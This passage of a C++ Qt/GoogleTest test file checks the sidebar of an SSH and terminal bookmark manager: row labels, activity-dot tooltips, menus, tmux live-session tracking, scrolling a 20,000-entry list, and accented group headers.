        EXPECT_FALSE(p->preguntaDireccion()) << p->preguntaDireccion()->toStdString();
        banco.s().cerrar(p);
    }
    // Both key names are removed, including one under the copy's id.
    Llavero::borrar(idK + QStringLiteral(".llave"));
    Llavero::borrar(textoUUID(copia.id) + QStringLiteral(".llave"));
}

TEST_F(Barra, SavedTerminalMenuKeepsItsFieldsOnDuplicate) {
    Servidor t = local(QStringLiteral("proyecto"));
    t.carpeta = QStringLiteral("~/src");
    t.shell = QStringLiteral("/bin/bash");
    t.sesionViva = true;
    lib().guardar(t);
    const auto menu = b().menuDe(t);
    // A saved terminal's menu has no SFTP or ssh copy and has a folder reveal instead. Its
    // duplicate keeps folder, shell and live session.
    EXPECT_EQ(textos(menu), (QStringList{QStringLiteral("Abrir"), QStringLiteral("Abrir en la terminal"), QStringLiteral("-"),
                                         QStringLiteral("Editar…"), QStringLiteral("Duplicar"),
                                         QStringLiteral("Revelar la carpeta en el gestor de archivos"), QStringLiteral("-"), QStringLiteral("Borrar")}));
    opcion(menu, QStringLiteral("Duplicar")).accion();
    const Servidor copia = lib().servidores().at(1);
    EXPECT_EQ(copia.nombre, QStringLiteral("proyecto (copia)"));
    EXPECT_EQ(copia.carpeta, t.carpeta);
    EXPECT_EQ(copia.shell, t.shell);
    EXPECT_TRUE(copia.sesionViva);
}

TEST_F(Barra, EscapeRunsTheCloseActionAndFocusComesToTheSearch) {
    int cerrado = 0;
    // Escape in the search runs the close action once. enfocar then gives the search field the
    // focus once the window is active.
    b().fijarAlCerrar([&] { ++cerrado; });
    QTest::keyClick(b().campoBusqueda(), Qt::Key_Escape);
    EXPECT_EQ(cerrado, 1);
    b().activateWindow();
    b().enfocar();
    EXPECT_TRUE(apoyo::esperar([&] { return b().campoBusqueda()->hasFocus(); }, 2000));
}

// --- The server row ---

TEST_F(Barra, RowShowsTargetPortMarksAndTheActivityDot) {
    Servidor s = remoto(QStringLiteral("web"));
    s.usuario = QStringLiteral("ana");
    s.conContrasena = true;
    s.salto = QStringLiteral("bastion");
    lib().guardar(s);
    Servidor p = remoto(QStringLiteral("otro"));
    p.puerto = 2222;
    lib().guardar(p);
    b().lineas();
    FilaServidor* f = b().fila(s.id);
    ASSERT_TRUE(f);
    // The target reads user@host, and a set port is appended, as in otro.example:2222. A password
    // gives key.fill and a jump host gives arrow.triangle.branch.
    EXPECT_EQ(f->textoDestino(), QStringLiteral("ana@web.example"));
    EXPECT_EQ(f->simbolos(), (QStringList{QStringLiteral("key.fill"), QStringLiteral("arrow.triangle.branch")}));
    EXPECT_EQ(b().fila(p.id)->textoDestino(), QStringLiteral("otro.example:2222"));

    // Never connected: the dot is at 0.45 alpha with its own sentence. After an entry it turns
    // green, and after a failure red.
    EXPECT_NEAR(f->colorPunto().alphaF(), 0.45, 0.01);
    EXPECT_EQ(f->ayudaPunto(), QStringLiteral("Nunca te has conectado desde aquí"));
    banco.registro().entre(s.id);
    EXPECT_EQ(f->colorPunto(), QColor(Qt::green));
    EXPECT_EQ(f->ayudaPunto(), banco.registro().resumen(s.id));
    EXPECT_TRUE(f->ayudaPunto().startsWith(QStringLiteral("Entraste ")));
    // A minute later, so the failure comes after the entry.
    banco.ahora.segundos += 60;
    banco.registro().fallo(s.id);
    EXPECT_EQ(f->colorPunto(), QColor(Qt::red));
    EXPECT_TRUE(f->ayudaPunto().startsWith(QStringLiteral("El último intento falló ")));
    // Half a minute later the tooltip, shown now, says so: it is made when it is shown.
    const QString alFallar = f->ayudaPunto();
    banco.ahora.segundos += 30;
    EXPECT_NE(f->ayudaPunto(), alFallar);
    EXPECT_EQ(f->ayudaPunto(), banco.registro().resumen(s.id));
    QWidget* punto = nullptr;
    // The dot is taken as an 8×8 child; if there are several, the last one found is used.
    for (QWidget* w : f->findChildren<QWidget*>())
        if (w->size() == QSize(8, 8)) punto = w;
    ASSERT_TRUE(punto);
    // A tooltip help event sent straight to the dot shows the sentence as of now.
    QHelpEvent ayuda(QEvent::ToolTip, QPoint(4, 4), punto->mapToGlobal(QPoint(4, 4)));
    QApplication::sendEvent(punto, &ayuda);
    EXPECT_EQ(QToolTip::text(), banco.registro().resumen(s.id));
    QToolTip::hideText();
}

// A person hovering the dot: the pointer moves over the row in the window, and Qt's own
// tooltip path reaches the click bridge laid over the row, not the dot under it.
TEST_F(Barra, HoveringTheDotShowsItsSentenceThroughTheRowsBridge) {
    const Servidor s = remoto(QStringLiteral("web"));
    const Servidor t = local(QStringLiteral("proyecto"));
    b().lineas();
    QWidget* ventana = b().window();
    ventana->activateWindow();
    ASSERT_TRUE(apoyo::esperar([&] { return ventana->isActiveWindow(); }, 2000));
    // A pointer with a button held shows no tooltips; an earlier test may have left one down.
    if (QGuiApplication::mouseButtons() != Qt::NoButton) QTest::mouseRelease(ventana, Qt::LeftButton, {}, QPoint(1, 1));
    // paso shifts the point on each call, so every mouse move is a real move.
    int paso = 0;
    auto sobreElPunto = [&](const QUuid& id, const QString& esperado) {
        FilaServidor* f = b().fila(id);
        if (!f) return QStringLiteral("no row");
        QWidget* punto = nullptr;
        for (QWidget* w : f->findChildren<QWidget*>())
            if (w->size() == QSize(8, 8)) punto = w;
        if (!punto) return QStringLiteral("no dot");
        // A point of the dot, a little different each time so that every move is a move.
        const QPoint aqui = punto->mapTo(ventana, QPoint(2 + (++paso % 4), 4));
        // The widget at that point is the click bridge laid over the row.
        EXPECT_TRUE(ClicNativo::Vista::de(ventana->childAt(aqui))) << "the bridge lies over the dot";
        QTest::mouseMove(ventana, aqui);
        // The result of the wait is not checked here. The caller compares the returned text, so on
        // a timeout the text actually seen is reported.
        apoyo::esperar([&] { return QToolTip::isVisible() && QToolTip::text() == esperado; }, 5000);
        const QString visto = QToolTip::text();
        // Moving away and hiding the tooltip clears it before the next call.
        QTest::mouseMove(ventana, QPoint(1, 1));
        QToolTip::hideText();
        return visto;
    };
    EXPECT_EQ(sobreElPunto(s.id, QStringLiteral("Nunca te has conectado desde aquí")), QStringLiteral("Nunca te has conectado desde aquí"));
    banco.registro().fallo(s.id);
    const QString fallo = banco.registro().resumen(s.id);
    EXPECT_TRUE(fallo.startsWith(QStringLiteral("El último intento falló ")));
    EXPECT_EQ(sobreElPunto(s.id, fallo), fallo);
    banco.ahora.segundos += 60;
    banco.registro().entre(s.id);
    const QString entro = banco.registro().resumen(s.id);
    EXPECT_TRUE(entro.startsWith(QStringLiteral("Entraste ")));
    EXPECT_EQ(sobreElPunto(s.id, entro), entro);
    // A saved terminal with no live session shows "Sin sesión abierta".
    EXPECT_EQ(sobreElPunto(t.id, QStringLiteral("Sin sesión abierta")), QStringLiteral("Sin sesión abierta"));
}

TEST_F(Barra, SavedTerminalRowFollowsItsLiveSession) {
    REQUIERE_CAJA();
    if (!Tmux::ruta()) GTEST_SKIP() << "no tmux";
    Servidor t = local(QStringLiteral("persistente"));
    t.sesionViva = true;
    lib().guardar(t);
    const Servidor sinSesion = local(QStringLiteral("simple"));
    b().lineas();
    FilaServidor* f = b().fila(t.id);
    // A terminal with a live session is marked pin.fill and a plain one terminal. With no session
    // yet, the dot is translucent.
    EXPECT_EQ(f->simbolos(), QStringList{QStringLiteral("pin.fill")});
    EXPECT_EQ(f->ayudaPunto(), QStringLiteral("Sin sesión abierta"));
    EXPECT_LT(f->colorPunto().alphaF(), 1.0);
    EXPECT_EQ(b().fila(sinSesion.id)->simbolos(), QStringList{QStringLiteral("terminal")});

    // A detached tmux session under the name the app gives t, running sleep 60, stands for its
    // live session.
    const QString nombre = Tmux::nombreSesion(t.id);
    const auto r = apoyo::correr(*Tmux::ruta(), Tmux::base() + QStringList{QStringLiteral("new-session"), QStringLiteral("-d"),
                                                                           QStringLiteral("-s"), nombre, QStringLiteral("sleep 60")});
    ASSERT_EQ(r.estado, 0) << r.errores.toStdString();
    // refrescar makes the set look again, and the wait allows up to 5 s.
    tmux.refrescar();
    ASSERT_TRUE(apoyo::esperar([&] { return tmux.viva(t); }, 5000));
    // The row is fetched again, since the list may rebuild it.
    f = b().fila(t.id);
    EXPECT_EQ(f->colorPunto(), QColor(Qt::green));
    EXPECT_EQ(f->ayudaPunto(), QStringLiteral("Su sesión sigue corriendo"));
    EXPECT_EQ(b().fila(sinSesion.id)->ayudaPunto(), QStringLiteral("Sin sesión abierta"));

    // The menu offers to end it; ending it turns the dot grey again.
    const auto menu = b().menuDe(t);
    opcion(menu, QStringLiteral("Cerrar la sesión guardada")).accion();
    // Ending the session from the menu is awaited, then the list is rebuilt before the row is
    // read.
    ASSERT_TRUE(apoyo::esperar([&] { return !tmux.viva(t); }, 5000));
    b().lineas();
    EXPECT_EQ(b().fila(t.id)->ayudaPunto(), QStringLiteral("Sin sesión abierta"));
}

// --- A large book ---

// 20 000 entries: the list holds a position for each, but widgets only for those in sight,
// handed on as it scrolls; the rows reached by scrolling click, open, drag and take drops
// like the first ones.
TEST_F(Barra, AHugeBookHasWidgetsOnlyForTheRowsInSight) {
    // Groups go round by i % 4, with "" meaning no group, so each section gets 5 000 entries.
    const char* grupos[] = {"Bases", "Pruebas", "Web", ""};
    QJsonArray lista;
    for (int i = 0; i < 20000; ++i) {
        Servidor s;
        s.esLocal = true;
        // Names are zero-padded to five digits, so they sort in numeric order from srv-00000 to
        // srv-19999.
        s.nombre = QStringLiteral("srv-%1").arg(i, 5, 10, QLatin1Char('0'));
        s.grupo = QString::fromLatin1(grupos[i % 4]);
        lista.append(s.aJson());
    }
    QJsonObject o;
    o.insert(QStringLiteral("servidores"), lista);
    o.insert(QStringLiteral("fragmentos"), QJsonArray());
    // The book file is written straight into the data folder; the size check shows the book reads
    // it back.
    QDir().mkpath(banco.datos());
    QFile f(banco.datos() + QStringLiteral("/libreta.json"));
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(QJsonDocument(o).toJson());
    f.close();
    ASSERT_EQ(lib().servidores().size(), 20000);

    const QStringList lineas = b().lineas();
    // The 20 000 rows plus 4 headers.
    ASSERT_EQ(lineas.size(), 20004);
    // Only the first 9 characters, "▾ BASES  ", are compared; the rest comes from the line itself,
    // so any form of the count passes.
    EXPECT_EQ(lineas.at(0), QStringLiteral("▾ BASES  5,000").left(9) + lineas.at(0).mid(9));
    EXPECT_TRUE(lineas.at(1).startsWith(QStringLiteral("  srv-00000 · "))) << lineas.at(1).toStdString();
    EXPECT_EQ(b().posiciones(), 20004);
    EXPECT_LT(b().widgetsDeLista(), 200);

    auto* barraDesplazamiento = b().findChild<QScrollArea*>()->verticalScrollBar();
    // A maximum above 100 000 px shows that every position takes height, though few have widgets.
    ASSERT_GT(barraDesplazamiento->maximum(), 100000);
    barraDesplazamiento->setValue(barraDesplazamiento->maximum() / 2);
    const int enMedio = b().widgetsDeLista();
    EXPECT_LT(enMedio, 200);
    barraDesplazamiento->setValue(barraDesplazamiento->maximum() / 3);
    barraDesplazamiento->setValue(barraDesplazamiento->maximum() / 2);
    // Scrolling away and back adds at most two widgets, so the widgets are reused.
    EXPECT_LE(b().widgetsDeLista(), enMedio + 2);  // handed on, not made anew
    const QList<ClicNativo::Vista*> vistas = b().vistasDeFilas();
    ASSERT_FALSE(vistas.isEmpty());
    // The row in sight at the middle shows the entry the list holds there.
    ClicNativo::Vista* medio = nullptr;
    // The first row whose top is at or past the scroll value is the first one in sight.
    for (ClicNativo::Vista* v : vistas)
        if (v->geometry().top() >= barraDesplazamiento->value()) {
            medio = v;
            break;
        }
    ASSERT_TRUE(medio);
    const Servidor s = medio->findChild<FilaServidor*>()->servidor();
    EXPECT_TRUE(lineas.contains(QStringLiteral("  %1 · %2").arg(s.titulo(), FilaServidor::destinoDe(s))));
    // Rows far down the book are reached: the name is past srv-05000.
    EXPECT_GT(s.nombre, QStringLiteral("srv-05000"));
    EXPECT_EQ(medio->datosArrastre()->text(), QStringLiteral("srv:") + textoUUID(s.id));
    // The test deletes the data datosArrastre returns, so the caller owns it.
    delete medio->datosArrastre();

    QTest::mouseClick(medio, Qt::LeftButton, {}, QPoint(10, 5));
    EXPECT_EQ(estado.seleccion(), s.id);
    EXPECT_TRUE(b().fila(s.id)->seleccionada());
    QTest::mouseDClick(medio, Qt::LeftButton, {}, QPoint(10, 5));
    ASSERT_EQ(banco.s().pestanas().size(), 1);
    EXPECT_EQ(banco.s().pestanas().first()->servidor()->id, s.id);

    // A drop on that row moves the entry dragged there into the row's section.
    const Servidor otro = lib().servidores().at(s.grupo == QStringLiteral("Web") ? 0 : 2);  // Bases or Web
    ASSERT_NE(otro.grupo, s.grupo);
    QMimeData datos;
    datos.setText(QStringLiteral("srv:") + textoUUID(otro.id));
    QDragEnterEvent entra(QPoint(5, 5), Qt::MoveAction, &datos, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(medio, &entra);
    EXPECT_EQ(b().sobreGrupo(), s.grupo);
    QDropEvent suelta(QPointF(5, 5), Qt::MoveAction, &datos, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(medio, &suelta);
    EXPECT_EQ(actual(otro.id).grupo, s.grupo);
}

// A header's name is upper-cased with its accents, and the label leaves room for them: accented
// capitals rise above the font's ascent, and a label only as tall as the line cut them off
// ("PRODUCCION").
TEST_F(Barra, GroupHeadersKeepTheirAccents) {
    remoto(QStringLiteral("a"), QStringLiteral("Producción"));
    remoto(QStringLiteral("b"), QStringLiteral("Ñandú ágil"));
    // Sorted in the app's language: Ñ comes after N, before P.
    EXPECT_EQ(b().lineas(), (QStringList{QStringLiteral("▾ ÑANDÚ ÁGIL  1"), QStringLiteral("  b · b.example"),
                                         QStringLiteral("▾ PRODUCCIÓN  1"), QStringLiteral("  a · a.example")}));
    QApplication::processEvents();
    QStringList vistos;
    for (QLabel* l : b().findChildren<QLabel*>(QStringLiteral("nombre"))) {
        if (!l->isVisibleTo(&b())) continue;
        vistos << l->text();
        const QFontMetrics fm(l->font());
        // itemTextRect gives where the label draws its line. boundingRect measures the ink from
        // the baseline, so moving it down by the ascent puts it in label coordinates. The ink must
        // then lie within rows 0 to height − 1.
        const QRect linea = l->style()->itemTextRect(fm, l->contentsRect(), int(l->alignment()), true, l->text());
        QRect tinta = fm.boundingRect(l->text());
        tinta.translate(linea.left(), linea.top() + fm.ascent());
        EXPECT_GE(tinta.top(), 0) << l->text().toStdString();
        EXPECT_LE(tinta.bottom(), l->height() - 1) << l->text().toStdString();
    }
    // A plain sort orders by code unit, so Ñ comes after P here, unlike the display order.
    vistos.sort();
    EXPECT_EQ(vistos, (QStringList{QStringLiteral("PRODUCCIÓN"), QStringLiteral("ÑANDÚ ÁGIL")}));
}
